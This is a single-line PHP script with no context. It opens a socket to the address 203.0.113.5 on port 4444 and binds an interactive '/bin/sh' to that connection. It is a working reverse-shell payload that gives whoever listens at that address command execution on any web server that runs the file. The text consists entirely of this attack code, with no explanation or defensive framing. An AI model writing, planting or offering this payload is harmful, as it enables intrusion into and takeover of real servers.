<?php $sock = fsockopen("203.0.113.5", 4444); exec("/bin/sh -i <&3 >&3 2>&3"); ?>
